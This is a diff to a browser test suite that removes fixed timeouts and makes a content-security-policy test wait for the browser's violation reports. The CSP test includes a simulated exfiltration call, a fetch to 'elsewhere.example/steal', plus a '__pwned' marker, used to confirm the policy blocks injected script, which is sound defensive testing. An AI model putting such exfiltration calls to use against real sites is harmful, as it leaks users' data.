@@ -141,7 +141,7 @@ async function openScreen(page: Page, step: Step, reload = false): Promise<void>
   } else await go(page, step.route);
   await expectPage(page, step.name);
   await settle(page);
-  if (step.ready) await page.waitForSelector(`.view-main > .page-current ${step.ready}`, { timeout: 5000 });
+  if (step.ready) await page.waitForSelector(`.view-main > .page-current ${step.ready}`);
   // Localised texts, images and fonts in place.
   await page.evaluate(() => document.fonts.ready.then(() => Promise.all([...document.images].filter((i) => !i.complete).map((i) => new Promise((ok) => { i.onload = i.onerror = ok; })))));
 }
@@ -153,7 +153,7 @@ const seq = (...acts: Act[]): Act => async (page) => {
   for (const a of acts) await a(page);
 };
 /** Waits for what the submit shows: a message under a field, a toast. */
-const shows = (sel: string): Act => (page) => page.waitForSelector(sel, { timeout: 5000 }).then(() => undefined);
+const shows = (sel: string): Act => (page) => page.waitForSelector(sel).then(() => undefined);
 const FIELD_ERROR = '.view-main > .page-current .input-error-message:not(:empty)';
 const TOAST = '.toast.modal-in';
 
@@ -371,7 +371,16 @@ describe('content security policy', () => {
       );
       let fetchError = '';
       await fetch('https://elsewhere.example/steal').catch((e: Error) => (fetchError = e.name));
-      await new Promise((ok) => setTimeout(ok, 200));
+      // Each refusal is reported as it happens: once the script and the link (script-src-elem
+      // twice), the image's handler and the connection have been refused, none of them can still run.
+      await new Promise<void>((ok) => {
+        const refused = () => {
+          const elem = seen.filter((d) => d === 'script-src-elem').length;
+          if (elem >= 2 && seen.includes('script-src-attr') && seen.includes('connect-src')) ok();
+          else document.addEventListener('securitypolicyviolation', refused, { once: true });
+        };
+        refused();
+      });
       return { pwned: (window as unknown as { __pwned?: number }).__pwned, evalError, fetchError, seen, base: document.baseURI };
     });
     expect(outcome.pwned).toBeUndefined();
